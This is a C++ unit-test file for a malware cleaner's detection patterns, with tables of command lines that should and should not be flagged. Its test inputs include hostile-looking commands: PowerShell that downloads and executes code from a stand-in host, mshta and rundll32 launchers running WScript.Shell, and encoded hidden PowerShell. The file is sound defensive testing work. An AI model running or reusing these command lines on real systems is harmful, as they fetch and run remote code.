// Tables of cases for every content test: letter case, whole-text against
// search, the minimum of one character where a pattern says .+, line
// terminators, ECMAScript white space, first-match captures and the index
// arithmetic of the variant's key names.
#include "cleaner/patterns/ContentPatterns.h"
#include "TestSinks.h"
#include "cleaner/composition/DrevanixCleaner.h"
#include "cleaner/scans/MaliciousContent.h"
#include "support/LogCapture.h"

#include <doctest/doctest.h>

#include <string>
#include <vector>

namespace {

// One text and the answer the function under test must give for it.
struct BoolCase {
    std::wstring text;
    bool expected;
};

// Joins two parts around one code unit, so a case can hold a NUL, which would end a literal passed
// as a pointer, or a unit such as U+2028.
std::wstring withUnit(const wchar_t* before, wchar_t unit, const wchar_t* after)
{
    return std::wstring(before) + unit + after;
}

}  // namespace

// Each pattern must be compiled and JIT-compiled, and two lookups of one id must return the same
// object, so each is built once and shared.
TEST_CASE("every pattern compiles once, with JIT code")
{
    for (int i = 0; i < static_cast<int>(ContentPattern::Count); ++i) {
        ContentPattern id = static_cast<ContentPattern>(i);
        // Only the first two characters of the pattern's name are captured for a failure message.
        CAPTURE(std::string(contentPatternName(id), contentPatternName(id) + 2));
        CHECK(contentPattern(id).compiled());
        CHECK(contentPattern(id).jitCompiled());
        CHECK(&contentPattern(id) == &contentPattern(id));
    }
}

TEST_CASE("isMaliciousContent: the whole-text tests A1 to A4")
{
    LogCapture log(testSinks.log);
    // The whole text must match, regardless of letter case: a leading space or a quoted full path
    // before rundll32 fails A1, and a space after A2's closing quote fails, while a second quote
    // lets the final .* take the first quote and space and end on it. \n, \r, U+2028 and U+2029
    // stop a match; a NUL or U+0085 is crossed. Where a pattern says .+, one character is the
    // minimum, so ActiveXObjectWScript with nothing between fails A4.
    const std::vector<BoolCase> cases = {
        // A1: rundll32 ... javascript: ... mshtml ... RunHTMLApplication ...
        {LR"(RUNDLL32.EXE javascript:"\..\mshtml,RunHTMLApplication ";document.write())", true},
        {LR"(rundll32.exe JavaScript:"\..\MSHTML,runhtmlapplication ")", true},
        {L"rundll32javascript:mshtmlRunHTMLApplication", true},
        {LR"( rundll32.exe javascript:"\..\mshtml,RunHTMLApplication ")", false},
        {LR"("C:\Windows\System32\rundll32.exe" javascript:"\..\mshtml,RunHTMLApplication ")", false},
        {L"C:\\Windows\\System32\\rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \"", false},
        {L"rundll32 mshtml javascript: RunHTMLApplication", false},
        {L"rundll32 javascript: mshtml RunHTMLApplicatio", false},
        {L"rundll32 javascript:\nmshtml,RunHTMLApplication", false},
        {L"rundll32 javascript: mshtml,RunHTMLApplication\r", false},
        {withUnit(L"rundll32 javascript: mshtml,", 0x2028, L"RunHTMLApplication"), false},
        {withUnit(L"rundll32 javascript: mshtml,RunHTMLApplication ", 0x2029, L""), false},
        {withUnit(L"rundll32 javascript:", 0, L"mshtml,RunHTMLApplication"), true},
        {withUnit(L"rundll32 javascript:", 0x0085, L"mshtml,RunHTMLApplication"), true},
        // A2: mshta ".*<script>.+WScript\.Shell.+</script>.*"
        {LR"(mshta "about:<script>new ActiveXObject('WScript.Shell').Run('calc')</script>")", true},
        {LR"(MSHTA "<SCRIPT>xwscript.shellx</SCRIPT>")", true},
        {LR"(mshta "<script>xWScript.Shellx</script>" ")", true},
        {LR"(mshta "<script>WScript.Shell x</script>")", false},
        {LR"(mshta "<script>x WScript.Shell</script>")", false},
        {LR"(mshta "<script>xWScriptxShellx</script>")", false},
        {LR"(mshta "<script>xWScript.Shellx</script>" )", false},
        {LR"(mshta  "<script>xWScript.Shellx</script>")", false},
        {LR"(mshta "<script>x
WScript.Shellx</script>")", false},
        // A3: cmd\.exe.+powershell.+Download.+http.+
        {L"cmd.exe /c powershell -c (New-Object Net.WebClient).DownloadString('http://x/y')|iex", true},
        {L"CMD.EXE /C POWERSHELL DOWNLOAD HTTPS://x", true},
        {L"cmd.exe /c powershell Download http", false},
        {L"cmd.exe powershellDownload http:x", false},
        {L"cmdxexe /c powershell Download http:x", false},
        {L"cmd.exe /c powershell Download http:x\n", false},
        // A4: mshta\s+javascript:.+ActiveXObject.+WScript\.Shell.+
        {LR"(mshta javascript:x=new ActiveXObject("WScript.Shell");x.Run("calc"))", true},
        {L"MSHTA \t JAVASCRIPT:aactivexobjectbwscript.shellc", true},
        {L"mshta\r\njavascript:aActiveXObjectbWScript.Shellc", true},
        {withUnit(L"mshta", 0x00A0, L"javascript:aActiveXObjectbWScript.Shellc"), true},
        {withUnit(L"mshta", 0x3000, L"javascript:aActiveXObjectbWScript.Shellc"), true},
        {withUnit(L"mshta", 0xFEFF, L"javascript:aActiveXObjectbWScript.Shellc"), true},
        {withUnit(L"mshta", 0x2028, L"javascript:aActiveXObjectbWScript.Shellc"), true},
        {withUnit(L"mshta", 0x000B, L"javascript:aActiveXObjectbWScript.Shellc"), true},
        {withUnit(L"mshta", 0x0085, L"javascript:aActiveXObjectbWScript.Shellc"), false},
        {withUnit(L"mshta", 0x200B, L"javascript:aActiveXObjectbWScript.Shellc"), false},
        {L"mshtajavascript:aActiveXObjectbWScript.Shellc", false},
        {L"mshta javascript:ActiveXObject b WScript.Shell c", false},
        {L"mshta javascript:aActiveXObjectWScript.Shellc", false},
        {L"mshta javascript:aActiveXObjectbWScript.Shell", false},
        {L"mshta javascript:aActiveXObjectbWScript_Shellc", false},
        {L"mshta javascript:aActiveXObjectb\nWScript.Shellc", false},
        {L" mshta javascript:aActiveXObjectbWScript.Shellc", false},
        {L"", false},
    };
    // The A4 rows fix ECMAScript white space between mshta and javascript:, where tab, CR LF,
    // U+00A0, U+3000, U+FEFF, U+2028 and vertical tab count and U+0085 and U+200B do not; A3 fails
    // on "cmdxexe" because its dot is literal.
    for (const BoolCase& c : cases) {
        CAPTURE(c.text);
        // A fresh cleaner and an empty names list per case keep key names collected by one case
        // from reaching the next.
        DrevanixCleaner cleaner(testSinks.run, testSinks.system);
        XswKeyNames names;
        CHECK(isMaliciousContent(cleaner.context, c.text, names) == c.expected);
        CHECK(isMaliciousContent(cleaner.context, c.text, names) == c.expected);  // no state
    }
    // None of these texts quotes a registry path: nothing was logged.
    CHECK(log.records().empty());
}

TEST_CASE("isMshtaCommand: M1 or M2 anywhere in the text")
{
    // These forms are found anywhere, on any line; between mshta and javascript: a space counts
    // but \n, \r and U+2029 do not, and the about:<script> form needs one space before the quote,
    // at least one character inside the script element and the closing quote, all on one line.
    const std::vector<BoolCase> cases = {
        {L"C:\\Windows\\System32\\mshta.exe javascript:alert(1)", true},
        {L"mshta.exe", false},
        {L"MSHTA.EXE JAVASCRIPT:", true},
        {L"mshtajavascript:", false},
        {L"mshta javascript", false},
        {L"mshta\njavascript:", false},
        {L"mshta\rjavascript:", false},
        {withUnit(L"mshta", 0x2029, L"javascript:"), false},
        {L"first line\nmshta javascript:", true},
        {L"mshta javascript:\nsecond line", true},
        {L"mshta mshta mshta javascript:", true},
        {LR"(mshta "about:<script>x</script>")", true},
        {LR"(%SystemRoot%\system32\mshta.exe "about:<script>close()</script>" extra)", true},
        {LR"(MSHTA "ABOUT:<SCRIPT>x</SCRIPT>")", true},
        {LR"(mshta"about:<script>x</script>")", false},
        {LR"(mshta "about:<script></script>")", false},
        {LR"(mshta "about:<script>x</script>)", false},
        {LR"(mshta "about:<script>x
</script>")", false},
        {L"", false},
    };
    for (const BoolCase& c : cases) {
        CAPTURE(c.text);
        CHECK(isMshtaCommand(testSinks.matcher, testSinks.log, c.text) == c.expected);
    }
}

TEST_CASE("isFamilyCommandLine: a running process's command line, its program as a bare name")
{
    // The program is judged by its bare name, so mshta javascript: in notepad's arguments and
    // mydllhost.exe do not count, while cmd counts when it starts one of the hosts; per these rows
    // an encoded PowerShell command counts only with a hidden window, and a download with
    // DownloadString but not DownloadFile.
    const std::vector<BoolCase> cases = {
        // The threat's hosts, as the system starts them (quoted full paths).
        {LR"c("C:\Windows\System32\rundll32.exe" javascript:"\..\mshtml,RunHTMLApplication ";document.write())c", true},
        {LR"c("C:\Windows\System32\mshta.exe" "javascript:close(new ActiveXObject('WScript.Shell').Run('x'))")c", true},
        {LR"c(C:\Windows\SysWOW64\mshta.exe vbscript:Execute("CreateObject(""WScript.Shell"").Run ""x""")(window.close))c", true},
        {LR"c(mshta "about:<script>close()</script>")c", true},
        {LR"c("C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe" -nop -w hidden -c "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')")c", true},
        {LR"c(pwsh -c "(New-Object Net.WebClient).DownloadString('https://x.example/a') | Invoke-Expression")c", true},
        {LR"c(powershell.exe -NoP -NonI -W Hidden -Enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA=)c", true},
        {LR"c(powershell -WindowStyle hidden -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA)c", true},
        {LR"c(C:\Windows\system32\cmd.exe /c start /min powershell -w hidden -c "IEX (iwr http://x.example/a).Content; DownloadString")c", true},
        {LR"c(cmd /c start mshta javascript:close(1))c", true},
        {LR"c(cmd.exe /c rundll32.exe javascript:"\..\mshtml,RunHTMLApplication ")c", true},
        {LR"c(wscript.exe //B //E:jscript.encode "C:\Users\u\AppData\Roaming\a.txt")c", true},
        {LR"c(cscript //nologo "#@~^XAAAAA==x")c", true},
        {L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";\nGetObject('script:http://x')c", true},
        // Look-alikes.
        {LR"c("C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe" -NoProfile -File C:\scripts\backup.ps1)c", false},
        {LR"c(powershell -c "(New-Object Net.WebClient).DownloadFile('http://intranet/tool.msi','C:\tool.msi')")c", false},
        {LR"c(powershell -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA)c", false},
        {LR"c("C:\Windows\System32\mshta.exe" C:\pages\help.hta)c", false},
        {LR"c(mshta.exe "C:\pages\javascript_help.hta")c", false},
        {LR"c(notepad.exe C:\docs\javascript_notes.txt)c", false},
        {LR"c("C:\Program Files\Notes\notepad.exe" mshta javascript:)c", false},
        {LR"c(rundll32.exe shell32.dll,Control_RunDLL desk.cpl)c", false},
        {LR"c(cmd.exe /c C:\scripts\javascript-build.cmd)c", false},
        {LR"c(wscript.exe C:\scripts\logon.vbs)c", false},
        {L"mydllhost.exe", false},
        {L"", false},
    };
    for (const BoolCase& c : cases) {
        const std::string shown(c.text.begin(), c.text.end());
        CAPTURE(shown);
        CHECK(isFamilyCommandLine(testSinks.matcher, testSinks.log, c.text) == c.expected);
    }
}

TEST_CASE("isXswScript: X1 anywhere, at least one character around the words")
{
    // Each of the three .+ needs at least one character: before ActiveXObject, between the words
    // and after Shell; a newline inside fails the match, yet another line can still match alone,
    // as the last two true cases show.
    const std::vector<BoolCase> cases = {
        {L"var s = new ActiveXObject(\"WScript.Shell\");", true},
        {L"xactivexobjectxwscript.shellx", true},
        {L"xActiveXObjectxWScript-Shellx", true},  // the dot between the words is any character
        {L"ActiveXObjectxWScript.Shellx", false},
        {L"xActiveXObjectWScript.Shellx", false},
        {L"xActiveXObjectxWScript.Shell", false},
        {L"xActiveXObjectx\nWScript.Shellx", false},
        {L"line one\nxActiveXObjectxWScript.Shellx\nline three", true},
        {L"ActiveXObject\nxActiveXObjectxWScript.Shellx", true},
        {L"xActiveXObjectxWScript\nShellx", false},
        {L"", false},
    };
    for (const BoolCase& c : cases) {
        CAPTURE(c.text);
        CHECK(isXswScript(testSinks.matcher, testSinks.log, c.text) == c.expected);
    }
}

TEST_CASE("extractRegReadKeyName: the key name of the first closed RegRead statement")
{
    struct Case {
        std::wstring text;
        std::wstring expected;
    };
    const std::vector<Case> cases = {
        {LR"t(x.RegRead("HKCU\\software\\Wow6432Node\\abc\\x");)t", L"abc"},
        {LR"t(x.RegRead("HKCU\\software\\abc\\x");)t", L"abc"},
        {LR"t(x.REGREAD("hklm\\SOFTWARE\\abc\\x\\y");)t", L"abc"},
        {LR"t(RegRead("HKCU\\software\\WOW6432NODE\\abc\\x");)t", L"abc"},
        // The path ends right after the key name: no further element, no name.
        {LR"t(x.RegRead("HKCU\\software\\Wow6432Node\\abc");)t", L""},
        {LR"t(x.RegRead("HKCU\\software\\abc");)t", L""},
        // The software\Wow6432Node branch itself is never the key name.
        {LR"t(RegRead("HKCU\\software\\Wow6432Node\\Wow6432Node\\x");)t", L""},
        {LR"t(RegRead("HKCR\\software\\abc\\x");)t", L""},
        {LR"t(RegRead("HKCU\\software\\abc\\");)t", L""},
        {LR"t(RegRead("HKCU\software\abc\x");)t", L""},
        {LR"t(RegRead('HKCU\\software\\abc\\x');)t", L""},
        {LR"t(eval(x.RegRead("HKCU\\software\\abc\\x"));)t", L""},
        {L"RegRead(\"HKCU\\\\software\\\\abc\\\\x\n\");", L""},
        {L"RegRead(\"HKCU\\\\software\\\\abc\\\\x\r\");", L""},
        // The name is the run of non-backslashes, whatever it holds.
        {LR"t(RegRead("HKCU\\software\\a"b c\\x");)t", L"a\"b c"},
        {L"RegRead(\"HKCU\\\\software\\\\a\nb\\\\x\");", L"a\nb"},
        // Only the first match counts; an unclosed statement is passed over.
        {LR"t(RegRead("HKCU\\software\\first\\x"); RegRead("HKCU\\software\\second\\x");)t", L"first"},
        {LR"t(RegRead("HKCU\\software\\first\\x") RegRead("HKCU\\software\\second\\x");)t", L"first"},
        {L"RegRead(\"HKCU\\\\software\\\\first\\\\x\")\nRegRead(\"HKCU\\\\software\\\\second\\\\x\");", L"second"},
        // The key name runs on to the next backslash, across the closing quote.
        {LR"t(RegRead("HKCU\\software\\first"); RegRead("HKLM\\software\\second\\x");)t", L"first\"); RegRead(\"HKLM"},
        {L"", L""},
    };
    for (const Case& c : cases) {
        CAPTURE(c.text);
        CHECK(extractRegReadKeyName(testSinks.matcher, testSinks.log, c.text) == c.expected);
    }
}

TEST_CASE("xswKeyNameFromPath: the name between the last two doubled separators")
{
    struct Case {
        std::wstring path;
        bool found;
        std::wstring name;
    };
    // Indices count from 0: last is the final backslash and prev the nearest backslash at or
    // before last - 2; the name starts at prev + 1 with length last - prev - 2, so last 18 and
    // prev 15 give "x". A prev of 6 or less is refused: HKCU\a\cd\\x fails where HKCU\ab\cd\\x,
    // prev 7, gives "cd".
    const std::vector<Case> cases = {
        {LR"(HKLM\\Software\\x\\y)", true, L"x"},     // last 18, prev 15
        {LR"(HKCU\\Software\\abc\\def)", true, L"abc"},
        {LR"(HKCU\\a\\b)", false, L""},              // prev 5
        {LR"(HKCU\a\cd\\x)", false, L""},            // prev 6
        {LR"(HKCU\ab\cd\\x)", true, L"cd"},          // prev 7
        {LR"(HKCU\Software\abcd\ef)", true, L"abc"}, // single separators lose a character
        {LR"(HKCU\\software\\\\v)", true, L""},      // adjacent separators: an empty name
        {LR"(ab\)", false, L""},                     // last 2
        {LR"(abc\def)", false, L""},                 // no backslash at or before last - 2
        {L"no separators", false, L""},
    };
    for (const Case& c : cases) {
        CAPTURE(c.path);
        // The sentinel shows the name is written only when one is found; a refused path leaves it
        // as it was.
        std::wstring name = L"untouched";
        CHECK(xswKeyNameFromPath(c.path, name) == c.found);
        CHECK(name == (c.found ? c.name : std::wstring(L"untouched")));
    }
}

TEST_CASE("collectXswKeyName: the first quoted HKCU or HKLM path of an A4 text")
{
    struct Case {
        std::wstring text;
        std::vector<std::wstring> names;
        bool emptyName = false;  // the path frames an empty key name
    };
    const std::wstring a4 = L"mshta javascript:s=new ActiveXObject(\"WScript.Shell\");s.RegRead(";
    // Only the first double-quoted HKCU or HKLM path counts: an HKCR path is skipped, a later HKLM
    // path ignored and a single-quoted path never taken; its name follows xswKeyNameFromPath, so
    // HKCU\\a\\b yields nothing and single separators lose a character.
    const std::vector<Case> cases = {
        {a4 + LR"("HKLM\\Software\\x\\y"))", {L"x"}},
        {a4 + LR"("hkcu\\software\\abc\\def"))", {L"abc"}},
        {a4 + LR"("HKCU\\a\\b"))", {}},
        {a4 + LR"("HKCU\Software\abcd\ef"))", {L"abc"}},
        {a4 + LR"("HKCU\\software\\\\v"))", {}, true},  // an empty name is reported, not kept
        {a4 + LR"("HKCR\\software\\k\\v")+s.RegRead("HKCU\\software\\first\\v")+("HKLM\\software\\second\\v"))",
         {L"first"}},
        {a4 + LR"("HKCU\\software"))", {}},
        {a4 + LR"('HKCU\\software\\k\\v'))", {}},
    };
    for (const Case& c : cases) {
        CAPTURE(c.text);
        LogCapture log(testSinks.log);
        DrevanixCleaner cleaner(testSinks.run, testSinks.system);
        XswKeyNames names;
        CHECK(isMaliciousContent(cleaner.context, c.text, names));
        CHECK(names == c.names);
        std::vector<std::wstring> records = log.records();
        // One record is expected when a name is kept or the path frames an empty name; a path that
        // yields no name writes none.
        REQUIRE(records.size() == (c.names.empty() && !c.emptyName ? 0u : 1u));
        if (!records.empty()) {
            // The expected record is built from findQuotedHivePath's answer, so the path need not
            // be restated, and an empty name shows as ''.
            std::wstring path = findQuotedHivePath(testSinks.matcher, testSinks.log, c.text);
            CHECK(records[0] == L"INFO: Found additional XSW key's path: [" + path + L"], keyName: '" +
                                    (c.names.empty() ? std::wstring() : c.names[0]) + L"'");
        }
    }
}

TEST_CASE("collectXswKeyName: only A4 texts collect, and every call appends again")
{
    LogCapture log(testSinks.log);
    DrevanixCleaner cleaner(testSinks.run, testSinks.system);
    // An A1 text quoting a path never reaches the collection.
    XswKeyNames names;
    // This A1 text is malicious and quotes an HKCU path, yet nothing is collected.
    CHECK(isMaliciousContent(cleaner.context,
                             LR"(rundll32 javascript:"HKCU\\software\\k1\\v" mshtml,RunHTMLApplication)", names));
    CHECK(names.empty());
    const std::wstring a4 = LR"(mshta javascript:"HKCU\\software\\k2\\v";ActiveXObject;WScript.Shell;)";
    CHECK(isMaliciousContent(cleaner.context, a4, names));
    CHECK(isMaliciousContent(cleaner.context, a4, names));
    collectXswKeyName(cleaner.context, a4, names);
    // Repeats are not removed: two isMaliciousContent calls and one direct collectXswKeyName each
    // append k2 and write a record, three in all.
    CHECK(names == std::vector<std::wstring>{L"k2", L"k2", L"k2"});
    CHECK(log.records().size() == 3);
}

TEST_CASE("findQuotedHivePath: the text between the quotes of the first match")
{
    struct Case {
        std::wstring text;
        std::wstring path;
    };
    // The text between the quotes is returned as written, letter case kept; per these rows it
    // needs the hive, a separator, at least one character, another separator and one more
    // character, so "HKCU\\" and "HKCU\a\" give nothing, as does a missing quote, a newline inside
    // is kept, and a failing pair such as "HKCU\\a" gives way to a later one.
    const std::vector<Case> cases = {
        {LR"(x "HKCU\a\b" y)", LR"(HKCU\a\b)"},
        {LR"("HKCU\\\\")", LR"(HKCU\\\\)"},
        {LR"("HKCU\\")", L""},
        {LR"("HKCU\a\")", L""},
        {LR"("HKCU\a\b)", L""},
        {LR"("HKCU\\a" "HKLM\b\c")", LR"(HKLM\b\c)"},
        {L"\"HKCU\\a\nb\\c\"", L"HKCU\\a\nb\\c"},
        {LR"("hkLM\a\b")", LR"(hkLM\a\b)"},
        {LR"(HKCU\a\b")", L""},
    };
    for (const Case& c : cases) {
        CAPTURE(c.text);
        CHECK(findQuotedHivePath(testSinks.matcher, testSinks.log, c.text) == c.path);
    }
}
